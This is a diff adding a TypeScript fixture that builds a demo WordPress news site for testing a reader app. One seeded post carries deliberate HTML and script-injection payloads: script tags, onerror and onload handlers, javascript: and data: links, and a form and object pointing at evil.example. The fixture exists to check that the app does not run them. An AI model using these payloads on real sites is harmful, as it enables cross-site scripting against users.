@@ -1,0 +1,458 @@
+/**
+ * The demo site's content: the categories, authors and posts that a WordPress site seeded the same
+ * way would hold, with bodies rendered as WordPress renders them. Everything is a pure function of
+ * the site's origin and the number of bulk posts, so every start gives the same answers.
+ */
+import { siteLocalToGmt } from './dates';
+import type { PictureSpec } from './images';
+import { findSize, makeImageMeta, srcset, type ImageMeta, type ImageSize } from './media';
+import { makeExcerpt, slugify, stripAllTags, texturize } from './text';
+
+export interface Category {
+  id: number;
+  /** HTML-escaped, as WordPress stores term names ("News &amp; Events"). */
+  name: string;
+  slug: string;
+  description: string;
+  parent: number;
+  /** Published posts assigned to this very category (not to its children). */
+  count: number;
+  link: string;
+}
+
+export interface User {
+  id: number;
+  name: string;
+  slug: string;
+  url: string;
+  description: string;
+}
+
+export interface Attachment {
+  id: number;
+  date: string;
+  slug: string;
+  /** Rendered: texturized and without tags. */
+  title: string;
+  link: string;
+  caption: string;
+  alt: string;
+  /** A private attachment cannot be read anonymously: its embed is the rest_forbidden error. */
+  private: boolean;
+  meta: ImageMeta;
+}
+
+export type PostStatus = 'publish' | 'draft' | 'private' | 'future';
+
+export interface Post {
+  id: number;
+  date: string;
+  dateGmt: string;
+  slug: string;
+  link: string;
+  status: PostStatus;
+  /** The title as stored, which search looks at. */
+  rawTitle: string;
+  title: string;
+  content: string;
+  excerpt: string;
+  author: number;
+  /** 0 without a picture; the id of a deleted attachment when the picture is gone. */
+  featuredMedia: number;
+  attachment?: Attachment;
+  /** Category ids ordered by category name, as WordPress lists them. */
+  categories: number[];
+  sticky: boolean;
+  password: string;
+}
+
+export interface Site {
+  origin: string;
+  name: string;
+  description: string;
+  categories: Category[];
+  users: Map<number, User>;
+  /** Every post, drafts and scheduled ones included. */
+  posts: Post[];
+  /** Every picture file, by its path below wp-content/uploads. */
+  pictures: Map<string, PictureSpec>;
+}
+
+export const CATEGORY = {
+  uncategorized: 1,
+  technology: 2,
+  newsAndEvents: 3,
+  localNews: 4,
+  sports: 5,
+  football: 6,
+  culture: 7,
+  sponsored: 8,
+  archive: 9,
+  bulk: 10,
+} as const;
+
+const CATEGORIES: Omit<Category, 'count' | 'link'>[] = [
+  { id: 1, name: 'Uncategorized', slug: 'uncategorized', description: '', parent: 0 },
+  { id: 2, name: 'Technology', slug: 'technology', description: 'Gadgets, apps &amp; the open web.', parent: 0 },
+  {
+    id: 3,
+    name: 'News &amp; Events',
+    slug: 'news-events',
+    description: 'What is happening in town – meetings, festivals &amp; more.',
+    parent: 0,
+  },
+  { id: 4, name: 'أخبار محلية', slug: slugify('أخبار محلية'), description: 'آخر الأخبار من المدينة', parent: 0 },
+  { id: 5, name: 'Sports', slug: 'sports', description: '', parent: 0 },
+  { id: 6, name: 'Football', slug: 'football', description: '', parent: 5 },
+  { id: 7, name: 'Culture', slug: 'culture', description: '', parent: 0 },
+  {
+    id: 8,
+    name: 'Sponsored',
+    slug: 'sponsored',
+    description: 'Paid content; the app is configured to exclude this category.',
+    parent: 0,
+  },
+  { id: 9, name: 'Archive', slug: 'archive', description: 'A category with no posts.', parent: 0 },
+];
+const BULK_CATEGORY = { id: 10, name: 'Bulk', slug: 'bulk', description: 'Generated posts for scrolling benchmarks.', parent: 0 };
+
+const USERS: User[] = [
+  { id: 1, name: 'Site Admin', slug: 'admin', url: '', description: '' },
+  { id: 2, name: 'ليلى حداد', slug: 'layla', url: '', description: 'Writes for Demo News.' },
+  { id: 3, name: "Tom O'Brien", slug: 'tom', url: '', description: 'Writes for Demo News.' },
+];
+
+type BodyKind = 'short' | 'rich' | 'block' | 'lazy' | 'injection' | 'untitled';
+
+interface PictureSeed {
+  width: number;
+  height: number;
+  mime?: PictureSpec['mime'];
+  caption?: string;
+  alt?: string;
+  private?: true;
+}
+
+interface PostSeed {
+  id: number;
+  date: string;
+  title: string;
+  /** Given where WordPress got a slug other than the one it makes from the title. */
+  slug?: string;
+  categories: number[];
+  author: number;
+  /** The featured picture; "missing" for a featured image whose attachment was deleted. */
+  picture?: PictureSeed | 'missing';
+  body: BodyKind;
+  sticky?: true;
+  password?: string;
+  status?: PostStatus;
+}
+
+const ARABIC_PICTURE = { alt: 'صورة توضيحية', caption: '<p>تصوير: أخبار الاختبار</p>\n' };
+const PNG = 'image/png';
+
+/** The id a featured image's attachment gets: it is uploaded just before its post is saved. */
+const attachmentIdOf = (postId: number) => postId - 1;
+/** Points at an attachment that no longer exists (as after an import or a direct database edit). */
+const DELETED_ATTACHMENT_ID = 999998;
+
+// Ids and dates follow a real WordPress seeded in this order: the default posts take ids 1–3, and
+// each featured picture is uploaded just before its post.
+const POSTS: PostSeed[] = [
+  { id: 5, date: '2024-01-02T08:05:00', title: 'Apple & Google agree on a new messaging standard', categories: [3, 2], author: 1, picture: { width: 2000, height: 1333 }, body: 'block', sticky: true },
+  { id: 7, date: '2024-01-13T12:30:00', title: 'Review: the 2024–2025 laptop line-up', categories: [2], author: 2, picture: { width: 800, height: 600 }, body: 'rich' },
+  { id: 9, date: '2024-01-24T23:30:00', title: 'Engineers say "this changes everything"', categories: [2], author: 3, picture: { width: 300, height: 200, mime: PNG, caption: '<p>A caption with <em>markup</em> &#038; an ampersand</p>\n' }, body: 'short' },
+  { id: 11, date: '2024-02-04T17:45:00', title: 'Launch day 🚀 for the new app store', categories: [2], author: 1, picture: { width: 1200, height: 800 }, body: 'block' },
+  { id: 12, date: '2024-02-15T23:59:30', title: 'شركة ناشئة تطلق تطبيقًا جديدًا للأخبار', categories: [2, 4], author: 2, body: 'short' },
+  { id: 14, date: '2024-02-26T00:10:00', title: 'Café culture meets coding', slug: 'café', categories: [2], author: 3, picture: { width: 640, height: 360, alt: 'Café – “latte art”' }, body: 'short' },
+  { id: 16, date: '2024-03-08T20:15:00', title: 'Phones - the good, the bad and the ugly', categories: [2], author: 1, picture: { width: 2000, height: 1333 }, body: 'block' },
+  { id: 18, date: '2024-03-19T06:40:00', title: "It's 5 o'clock... time for Wi-Fi 7", categories: [2], author: 2, picture: { width: 800, height: 600 }, body: 'rich' },
+  { id: 20, date: '2024-03-30T21:55:00', title: 'Why 5 < 10 & 10 > 5 still matters in code', categories: [2], author: 3, picture: { width: 2000, height: 1333 }, body: 'short' },
+  { id: 22, date: '2024-04-10T08:05:00', title: 'Satellite internet reaches the mountains', categories: [2], author: 1, picture: { width: 3000, height: 2000 }, body: 'block' },
+  { id: 24, date: '2024-04-21T12:30:00', title: 'Open-source maps get a big update', categories: [2], author: 2, picture: { width: 300, height: 200, mime: PNG }, body: 'rich' },
+  { id: 25, date: '2024-05-02T23:30:00', title: 'How to keep your passwords safe', categories: [2], author: 3, body: 'short' },
+  { id: 27, date: '2024-05-13T17:45:00', title: 'Electric buses: a year on the road', categories: [2], author: 1, picture: { width: 1000, height: 1500 }, body: 'block' },
+  { id: 29, date: '2024-05-24T23:59:30', title: 'The city launches free public Wi-Fi', categories: [2], author: 2, picture: { width: 640, height: 360 }, body: 'rich' },
+  { id: 31, date: '2024-06-04T00:10:00', title: 'Inside the new data centre', categories: [2], author: 3, picture: { width: 150, height: 150, mime: PNG }, body: 'short' },
+  { id: 33, date: '2024-06-15T20:15:00', title: 'Smartwatch sales double -- again', categories: [2], author: 1, picture: { width: 800, height: 600 }, body: 'block' },
+  { id: 35, date: '2024-06-26T06:40:00', title: 'Robots in the warehouse: friend or foe?', categories: [2], author: 2, picture: { width: 2000, height: 1333 }, body: 'rich' },
+  { id: 36, date: '2024-07-07T21:55:00', title: 'Startup of the month: SolarKit', categories: [2], author: 3, picture: 'missing', body: 'short' },
+  { id: 38, date: '2024-07-18T08:05:00', title: 'Ten apps for learning languages', categories: [2], author: 1, picture: { width: 300, height: 200, mime: PNG }, body: 'block' },
+  { id: 40, date: '2024-07-29T12:30:00', title: 'A short history of the mobile web', categories: [2], author: 2, picture: { width: 1200, height: 800 }, body: 'rich' },
+  { id: 42, date: '2024-08-09T23:30:00', title: 'Cybersecurity week: what to expect', categories: [2], author: 3, picture: { width: 1000, height: 1500 }, body: 'short' },
+  { id: 44, date: '2024-08-20T17:45:00', title: 'Hands-on with the foldable phone', categories: [2], author: 1, picture: { width: 640, height: 360 }, body: 'block' },
+  { id: 46, date: '2024-08-31T23:59:30', title: 'New rules for online privacy', categories: [2], author: 2, picture: { width: 800, height: 600, private: true }, body: 'rich' },
+  { id: 48, date: '2024-09-11T00:10:00', title: 'The quiet rise of e-bikes', categories: [2], author: 3, picture: { width: 800, height: 600 }, body: 'short' },
+  { id: 49, date: '2024-09-22T20:15:00', title: 'Coding clubs for kids open in libraries', categories: [2], author: 1, body: 'block' },
+  { id: 51, date: '2024-10-03T06:40:00', title: 'Open data portal goes live', categories: [2], author: 2, picture: { width: 800, height: 600 }, body: 'rich' },
+  { id: 53, date: '2024-10-14T21:55:00', title: 'Injection test <script>alert("title")</script><img src=x onerror=alert(2)> & <b>bold</b>', slug: 'injection-test', categories: [2], author: 3, picture: { width: 800, height: 600 }, body: 'injection' },
+  { id: 54, date: '2024-10-20T22:00:00', title: 'Draft: gadgets to review next month', categories: [2], author: 1, body: 'short', status: 'draft' },
+  { id: 55, date: '2024-10-21T22:00:00', title: 'Editorial notes for the tech desk', categories: [2], author: 1, body: 'short', status: 'private' },
+  { id: 56, date: '2030-01-01T22:00:00', title: 'The tech outlook for 2030', categories: [2], author: 1, body: 'short', status: 'future' },
+  { id: 58, date: '2024-11-20T19:30:00', title: 'Town hall meeting: Q&A with the mayor', categories: [3], author: 1, picture: { width: 2000, height: 1333 }, body: 'rich' },
+  { id: 60, date: '2024-11-18T23:45:00', title: 'Festival dates announced – tickets on sale', categories: [7, 3], author: 1, picture: { width: 1200, height: 800 }, body: 'block' },
+  { id: 62, date: '2024-11-16T06:00:00', title: 'Weather warning for the weekend', categories: [3], author: 1, picture: { width: 800, height: 600 }, body: 'short' },
+  { id: 64, date: '2024-11-15T12:00:00', title: 'Members only: council minutes', categories: [3], author: 1, picture: { width: 800, height: 600 }, body: 'short', password: 'secret' },
+  { id: 66, date: '2024-11-06T00:30:00', title: 'Election results: "too close to call"', categories: [3], author: 3, picture: { width: 2000, height: 1333 }, body: 'rich' },
+  { id: 68, date: '2024-11-21T22:10:00', title: 'الحكومة تعلن عن خطة جديدة للنقل العام', categories: [4], author: 2, picture: { width: 2000, height: 1333, ...ARABIC_PICTURE }, body: 'block' },
+  { id: 70, date: '2024-11-12T09:00:00', title: 'افتتاح مكتبة جديدة في المدينة 2024', categories: [4], author: 2, picture: { width: 800, height: 600, ...ARABIC_PICTURE }, body: 'short' },
+  { id: 72, date: '2024-10-30T23:50:00', title: 'مهرجان الطعام يعود بعد غياب طويل 🎉', categories: [4], author: 2, picture: { width: 1200, height: 800, ...ARABIC_PICTURE }, body: 'block' },
+  { id: 73, date: '2024-10-02T22:40:00', title: 'ورشة مجانية لتعليم البرمجة للشباب', categories: [4], author: 2, body: 'short' },
+  { id: 75, date: '2024-11-10T22:40:00', title: 'Final score: 3–1 after extra time', categories: [6, 5], author: 1, picture: { width: 2000, height: 1333 }, body: 'short' },
+  { id: 77, date: '2024-07-14T11:00:00', title: 'Marathon runners brave the heat', categories: [5], author: 1, picture: { width: 1000, height: 1500 }, body: 'block' },
+  { id: 79, date: '2024-06-01T21:05:00', title: 'Cup semi-final: the home side goes through', categories: [6, 5], author: 3, picture: { width: 1200, height: 800 }, body: 'short' },
+  { id: 81, date: '2024-09-09T22:30:00', title: 'Museum night draws record crowds', categories: [7], author: 3, picture: { width: 800, height: 600 }, body: 'rich' },
+  { id: 83, date: '2024-08-23T23:15:00', title: 'The old cinema reopens its doors', categories: [7], author: 2, picture: { width: 1200, height: 800 }, body: 'lazy' },
+  { id: 85, date: '2024-11-19T08:00:00', title: 'Sponsored: the best VPN deals of the year', categories: [8], author: 1, picture: { width: 1200, height: 800 }, body: 'short' },
+  { id: 87, date: '2024-10-10T21:00:00', title: 'Sponsored: smart speakers compared', categories: [8], author: 1, picture: { width: 800, height: 600 }, body: 'short' },
+  { id: 89, date: '2024-09-01T21:00:00', title: 'Sponsored: travel insurance made simple', categories: [8], author: 1, picture: { width: 640, height: 360 }, body: 'short' },
+  { id: 90, date: '2024-03-03T03:03:03', title: '', slug: 'untitled-post', categories: [1], author: 1, body: 'untitled' },
+];
+
+const BULK_TOPICS = ['road works', 'the library', 'the market', 'a new park', 'the bus timetable', 'the city council'];
+const FIRST_BULK_ID = 91;
+
+/** Generated posts for benchmarks: one a day, late in the evening, going back from the end of 2023. */
+function bulkPosts(count: number): PostSeed[] {
+  return Array.from({ length: count }, (_, index): PostSeed => {
+    const day = new Date(Date.UTC(2023, 11, 31 - index, 22, (index * 7) % 60));
+    return {
+      id: FIRST_BULK_ID + 2 * index + 1,
+      date: day.toISOString().slice(0, 19),
+      title: `Bulk story ${index + 1}: news about ${BULK_TOPICS[index % BULK_TOPICS.length] ?? ''}`,
+      categories: [BULK_CATEGORY.id],
+      author: (index % 3) + 1,
+      picture: { width: 1200, height: 800 },
+      body: 'short',
+    };
+  });
+}
+
+const ENGLISH_PARAGRAPHS = [
+  'The announcement came after months of speculation, and it changes how people in the city will get their news.',
+  'Officials said the plan would be rolled out in three phases, starting with the central districts.',
+  'Critics argue the timeline is too ambitious, while supporters point to similar projects abroad that finished early.',
+  'Local businesses have already begun to prepare, with several shops extending their opening hours.',
+  'Residents can follow the progress online, where a public dashboard is updated every morning.',
+  'Experts expect the first results to be visible before the end of the year.',
+];
+const ARABIC_PARAGRAPHS = [
+  'أعلنت البلدية اليوم عن خطة جديدة لتحسين خدمات النقل العام في المدينة.',
+  'وقال المسؤولون إن المشروع سيُنفَّذ على ثلاث مراحل تبدأ من وسط المدينة.',
+  'ويرى بعض السكان أن الجدول الزمني طموح جدًا، بينما يؤكد آخرون أهمية الخطوة.',
+  'ومن المتوقع أن تظهر النتائج الأولى قبل نهاية العام الحالي.',
+];
+
+// The body of the injection post, byte for byte as a real site returned it: the reader must not run any of it.
+const INJECTION_BODY =
+  '<p>This post carries HTML/script-injection payloads on purpose. The reader must not execute any of them.</p>\n' +
+  "<p><img src=x onerror=alert(1)><br />\n<script>alert('script tag')</script></p>\n" +
+  "<p><a href=\"javascript:alert('js link')\">A javascript: link</a></p>\n" +
+  "<p><a href=\"JaVaScRiPt:alert('mixed case')\">Mixed-case javascript: link</a></p>\n" +
+  "<p><svg onload=alert('svg')><circle r=\"10\"></circle></svg><br />\n<iframe src=\"javascript:alert('iframe')\"></iframe></p>\n" +
+  "<p onclick=\"alert('onclick')\" style=\"color:red\">Paragraph with onclick and style</p>\n" +
+  '<p><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">A data: link</a></p>\n' +
+  '<style>body { display: none !important; }</style>\n' +
+  '<form action="https://evil.example/collect"><input name="q"><button>Send</button></form>\n' +
+  '<p><object data="https://evil.example/x.swf"></object></p>\n' +
+  "<div style=\"background-image:url(javascript:alert('css'))\">Style with javascript: url</div>\n" +
+  "<math><mi xlink:href=\"javascript:alert('math')\">math</mi></math>\n" +
+  '<p>Plain text after the payloads.</p>\n';
+
+// A one-pixel GIF that lazy-loading plugins put in src until a script swaps in data-src.
+const LAZY_PLACEHOLDER = 'data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7';
+const EMBEDDED_VIDEO = 'https://www.youtube.com/watch?v=aqz-KE-bpKQ';
+
+interface BodyParts {
+  id: number;
+  paragraphs: string[];
+  attachment: Attachment | undefined;
+  uploadsUrl: string;
+}
+
+/** The nth paragraph after the post's own starting point, so neighbouring posts read differently. */
+const paragraph = ({ id, paragraphs }: BodyParts, n: number) => paragraphs[(id + n) % paragraphs.length] ?? '';
+
+function imageTag(parts: BodyParts, size: ImageSize, attributes: string): string {
+  const meta = parts.attachment?.meta;
+  if (!meta) return '';
+  const folderUrl = `${parts.uploadsUrl}/${meta.file.slice(0, meta.file.lastIndexOf('/'))}`;
+  const set = srcset(meta, size, folderUrl);
+  const srcsetAttributes = set ? ` srcset="${set}" sizes="(max-width: ${size.width}px) 100vw, ${size.width}px"` : '';
+  return `<img decoding="async" ${attributes.replace('SRC', `${folderUrl}/${size.file}`)}${srcsetAttributes} />`;
+}
+
+/** A classic-editor [caption] picture, shown at its medium size. */
+function captionFigure(parts: BodyParts): string {
+  const { attachment } = parts;
+  const size = attachment && (findSize(attachment.meta, 'medium') ?? findSize(attachment.meta, 'full'));
+  if (!attachment || !size) return '';
+  const id = attachment.id;
+  const img = imageTag(parts, size, `class="size-${size.name} wp-image-${id}" src="SRC" alt="Inline image" width="${size.width}"`);
+  return (
+    `<figure id="attachment_${id}" aria-describedby="caption-attachment-${id}" style="width: ${size.width}px" class="wp-caption aligncenter">` +
+    `${img}<figcaption id="caption-attachment-${id}" class="wp-caption-text">A caption with a <a href="https://example.org/credits">credit link</a></figcaption></figure>\n`
+  );
+}
+
+/** A block-editor image block, at the large size when WordPress made one. */
+function imageBlock(parts: BodyParts): string {
+  const { attachment } = parts;
+  const size = attachment && (findSize(attachment.meta, 'large') ?? findSize(attachment.meta, 'full'));
+  if (!attachment || !size) return '';
+  const img = imageTag(parts, size, `loading="lazy" width="${size.width}" height="${size.height}" src="SRC" alt="" class="wp-image-${attachment.id}"`);
+  return `<figure class="wp-block-image size-${size.name}">${img}<figcaption class="wp-element-caption">Photo: Demo News</figcaption></figure>\n\n\n\n`;
+}
+
+function shortBody(parts: BodyParts): string {
+  return (
+    `<p>${paragraph(parts, 0)}</p>\n` +
+    `<p>${paragraph(parts, 1)} Read more at <a href="https://example.org/story/${parts.id}">example.org</a>.</p>\n` +
+    `<p>${paragraph(parts, 2)}</p>\n`
+  );
+}
+
+function richBody(parts: BodyParts): string {
+  return (
+    `<p>${paragraph(parts, 0)}</p>\n` +
+    `<p>${paragraph(parts, 1)} Read more at <a href="https://example.org/story/${parts.id}">example.org</a>.</p>\n` +
+    '<h3>What we know so far</h3>\n<ul>\n<li>First point &amp; details</li>\n<li>Second point – with a dash</li>\n<li>Third “quoted” point</li>\n</ul>\n' +
+    '<blockquote><p>“This is a turning point,” said one resident.</p></blockquote>\n' +
+    captionFigure(parts) +
+    '<p><!--more--></p>\n' +
+    `<p>${paragraph(parts, 2)}</p>\n`
+  );
+}
+
+/** Block-editor output: blocks apart by blank lines, with a list, a quote and a video embed left as a link. */
+function blockBody(parts: BodyParts): string {
+  return (
+    `\n<p>${paragraph(parts, 0)}</p>\n\n\n\n<h2>Background</h2>\n\n\n\n` +
+    `<p>${paragraph(parts, 1)} See the <a href="https://example.com/report.pdf" target="_blank" rel="noreferrer noopener">full report</a>.</p>\n\n\n\n` +
+    imageBlock(parts) +
+    '<ul><li>One</li><li>Two &amp; three</li></ul>\n\n\n\n' +
+    `<blockquote class="wp-block-quote"><p>${paragraph(parts, 2)}</p><cite>A spokesperson</cite></blockquote>\n\n\n\n` +
+    '<figure class="wp-block-embed is-type-video is-provider-youtube wp-block-embed-youtube"><div class="wp-block-embed__wrapper">\n' +
+    `<a href="${EMBEDDED_VIDEO}">${EMBEDDED_VIDEO}</a>\n</div></figure>\n`
+  );
+}
+
+/** A body as a lazy-loading plugin rewrites it: the real picture only in data-src and data-srcset. */
+function lazyBody(parts: BodyParts): string {
+  const { attachment } = parts;
+  const size = attachment && findSize(attachment.meta, 'large');
+  const img = size
+    ? imageTag(parts, size, `loading="lazy" class="lazyload" src="${LAZY_PLACEHOLDER}" data-src="SRC" alt="The restored cinema hall" width="${size.width}" height="${size.height}"`)
+        .replace(' srcset="', ' data-srcset="')
+        .replace(' sizes="', ' data-sizes="')
+    : '';
+  return `<p>${paragraph(parts, 0)}</p>\n<p>${img}</p>\n<p>${paragraph(parts, 1)}</p>\n`;
+}
+
+const BODIES: Record<BodyKind, (parts: BodyParts) => string> = {
+  short: shortBody,
+  rich: richBody,
+  block: blockBody,
+  lazy: lazyBody,
+  injection: () => INJECTION_BODY,
+  untitled: () => '<p>A post that was published without a title.</p>\n',
+};
+
+const isArabic = (text: string) => /[\u0600-\u06ff]/.test(text);
+
+/** Name order as MySQL's default collation gives it: case-insensitive, Latin before Arabic. */
+export const compareNames = new Intl.Collator('en', { sensitivity: 'base' }).compare;
+
+function makeAttachment(seed: PostSeed, picture: PictureSeed, postSlug: string, postLink: string): Attachment {
+  const id = attachmentIdOf(seed.id);
+  const plainTitle = `Image for ${stripAllTags(seed.title)}`;
+  const slug = slugify(plainTitle);
+  const folder = seed.date.slice(0, 7).replace('-', '/');
+  const meta = makeImageMeta(folder, `${postSlug.replace(/%/g, '')}-img`, { mime: 'image/jpeg', ...picture }, id);
+  return {
+    id,
+    date: seed.date,
+    slug,
+    title: texturize(plainTitle),
+    link: `${postLink}${slug}/`,
+    caption: picture.caption ?? '',
+    alt: picture.alt ?? 'Illustration',
+    private: picture.private ?? false,
+    meta,
+  };
+}
+
+function makePost(seed: PostSeed, origin: string, categoryNames: Map<number, string>): Post {
+  const slug = slugify(seed.slug ?? seed.title);
+  const link = `${origin}/${slug}/`;
+  const picture = seed.picture;
+  const attachment =
+    picture && picture !== 'missing' ? makeAttachment(seed, picture, slug, link) : undefined;
+  const parts: BodyParts = {
+    id: seed.id,
+    paragraphs: isArabic(seed.title) ? ARABIC_PARAGRAPHS : ENGLISH_PARAGRAPHS,
+    attachment,
+    uploadsUrl: `${origin}/wp-content/uploads`,
+  };
+  const content = BODIES[seed.body](parts);
+  return {
+    id: seed.id,
+    date: seed.date,
+    dateGmt: siteLocalToGmt(seed.date),
+    slug,
+    link,
+    status: seed.status ?? 'publish',
+    rawTitle: seed.title,
+    title: texturize(seed.title),
+    content,
+    excerpt: makeExcerpt(content),
+    author: seed.author,
+    featuredMedia: picture === 'missing' ? DELETED_ATTACHMENT_ID : attachment ? attachment.id : 0,
+    ...(attachment ? { attachment } : {}),
+    categories: [...seed.categories].sort((a, b) =>
+      compareNames(categoryNames.get(a) ?? '', categoryNames.get(b) ?? ''),
+    ),
+    sticky: seed.sticky ?? false,
+    password: seed.password ?? '',
+  };
+}
+
+export const AVATAR_SIZES = [24, 48, 96] as const;
+
+/** Avatars are served by the demo itself, so that nothing the site sends points off this machine. */
+export function avatarPath(user: User, size: number): string {
+  return `avatars/${user.slug}-${size}.png`;
+}
+
+function categoryLink(origin: string, category: Omit<Category, 'count' | 'link'>, all: Omit<Category, 'count' | 'link'>[]): string {
+  const parent = all.find((other) => other.id === category.parent);
+  const path = parent ? `${parent.slug}/${category.slug}` : category.slug;
+  return `${origin}/category/${path}/`;
+}
+
+/** Builds the whole site for an origin such as "http://127.0.0.1:8787". */
+export function buildSite(origin: string, options: { bulkPosts?: number } = {}): Site {
+  const bulk = options.bulkPosts ?? 0;
+  const termSeeds = bulk > 0 ? [...CATEGORIES, BULK_CATEGORY] : CATEGORIES;
+  const categoryNames = new Map(termSeeds.map((category) => [category.id, category.name]));
+  const posts = [...POSTS, ...bulkPosts(bulk)].map((seed) => makePost(seed, origin, categoryNames));
+  const published = posts.filter((post) => post.status === 'publish');
+  const categories = termSeeds.map((category) => ({
+    ...category,
+    count: published.filter((post) => post.categories.includes(category.id)).length,
+    link: categoryLink(origin, category, termSeeds),
+  }));
+  const pictures = new Map<string, PictureSpec>();
+  for (const post of posts) for (const [path, spec] of post.attachment?.meta.files ?? []) pictures.set(path, spec);
+  for (const user of USERS) for (const size of AVATAR_SIZES) pictures.set(avatarPath(user, size), { width: size, height: size, mime: PNG, seed: user.id * 101 });
+  return {
+    origin,
+    name: 'Demo News',
+    description: 'A demo WordPress site for the reader app',
+    categories,
+    users: new Map(USERS.map((user) => [user.id, { ...user, url: user.id === 1 ? origin : user.url }])),
+    posts,
+    pictures,
+  };
+}
